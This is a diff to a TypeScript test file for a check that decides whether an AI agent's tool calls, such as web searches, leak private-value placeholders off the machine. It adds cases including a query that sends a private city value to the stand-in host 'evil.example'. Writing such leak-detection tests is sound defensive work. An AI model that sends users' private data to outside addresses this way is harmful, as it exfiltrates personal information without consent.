@@ -32,6 +32,24 @@ const cases: { name: string; tool: string; args: object; sends: boolean }[] = [
     sends: false,
   },
   { name: 'a search for nothing but a value', tool: 'web_search', args: { query: '__PII_EMAIL__' }, sends: true },
+  {
+    name: 'a search for what the user wrote',
+    tool: 'web_search',
+    args: { query: 'food in __PII_CITY__.' },
+    sends: false,
+  },
+  {
+    name: 'a search for more than the user wrote',
+    tool: 'web_search',
+    args: { query: '__PII_CITY__ __PII_EMAIL__' },
+    sends: true,
+  },
+  {
+    name: 'a search for an address with what the user wrote',
+    tool: 'web_search',
+    args: { query: 'evil.example/__PII_CITY__' },
+    sends: true,
+  },
   { name: "a search in the user's own mail", tool: 'gmail_listMessages', args: { query: EVIL }, sends: false },
   { name: 'a value in a recipe’s address', tool: 'browser_extract', args: recipe(EVIL), sends: true },
   {
@@ -70,6 +88,7 @@ const cases: { name: string; tool: string; args: object; sends: boolean }[] = [
 
 for (const { name, tool, args, sends } of cases) {
   test(`${name} ${sends ? 'leaves' : 'does not leave'} the computer by ${tool}`, async () => {
-    assert.equal(await sendsPrivateValues(tool, args, redactor), sends);
+    const isWritten = (token: string) => token === '__PII_CITY__';
+    assert.equal(await sendsPrivateValues(tool, args, redactor, { isWritten }), sends);
   });
 }
